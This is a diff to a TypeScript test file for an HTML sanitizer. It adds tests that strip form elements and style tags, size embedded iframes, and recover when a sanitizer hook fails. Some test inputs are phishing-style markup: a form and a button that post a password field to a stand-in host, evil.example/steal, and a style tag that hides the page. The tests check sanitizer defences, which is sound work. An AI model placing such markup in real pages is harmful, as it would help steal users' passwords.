@@ -1,3 +1,4 @@
+import { logger } from '@/core/logger';
 import { htmlSanitizer, sanitizeHtml } from './sanitizer';
 
 function clean(html: string): HTMLElement {
@@ -76,5 +77,49 @@ describe('sanitizeHtml', () => {
     const cleaned = htmlSanitizer.sanitize('<iframe src="https://evil.example/x"></iframe>', { ADD_TAGS: ['iframe'] });
 
     expect(cleaned).toBe('');
+  });
+
+  it.each([
+    ['a form that posts to another site', '<form action="https://evil.example/steal" method="post">รหัสผ่าน</form>', 'form'],
+    ['a text field', '<p>รหัสผ่าน <input name="password" type="password"></p>', 'input'],
+    ['a button that submits', '<button formaction="https://evil.example/steal">ส่ง</button>', 'button'],
+    ['a list to choose from', '<select name="school"><option>ก</option></select>', 'select'],
+    ['a text area', '<textarea name="note">เขียนที่นี่</textarea>', 'textarea'],
+    ['a style sheet that restyles the app', '<style>body { display: none }</style><p>ข้อความ</p>', 'style'],
+  ])('drops %s, keeping the words around it', (_case, html, selector) => {
+    const holder = clean(`<p>ก่อน</p>${html}<p>หลัง</p>`);
+
+    expect(holder.querySelector(selector)).toBeNull();
+    expect(holder.querySelector('[action], [formaction], [name]')).toBeNull();
+    expect(holder).toHaveTextContent(/^ก่อน.*หลัง$/);
+    expect(holder.textContent).not.toContain('display: none');
+  });
+
+  it.each([
+    ['a size in pixels', 'width="560" height="315"', 'aspect-ratio: 560 / 315; height: auto;'],
+    ['a size and a style of its own, which wins', 'width="640" height="360" style="height: 200px"', 'aspect-ratio: 640 / 360; height: auto; height: 200px'],
+    ['a width in per cent', 'width="100%" height="315"', null],
+    ['no height', 'width="560"', null],
+    ['a zero height', 'width="560" height="0"', null],
+  ])('shapes a frame with %s to keep its proportions when narrowed', (_case, attributes, style) => {
+    const frame = clean(`<iframe src="https://www.youtube.com/embed/abc" ${attributes}></iframe>`).querySelector('iframe');
+
+    expect(frame?.getAttribute('style')).toBe(style);
+  });
+
+  it('shows nothing, and does not throw, when the content cannot be cleaned', () => {
+    const error = vi.spyOn(logger, 'error').mockImplementation(() => undefined);
+    const failing = () => {
+      throw new TypeError('read-only');
+    };
+    htmlSanitizer.addHook('beforeSanitizeElements', failing);
+    try {
+      expect(sanitizeHtml('<p>ข้อความ</p>')).toBe('');
+    } finally {
+      htmlSanitizer.removeHook('beforeSanitizeElements', failing);
+    }
+
+    expect(error).toHaveBeenCalledOnce();
+    expect(sanitizeHtml('<p>ข้อความ</p>')).toBe('<p>ข้อความ</p>');
   });
 });
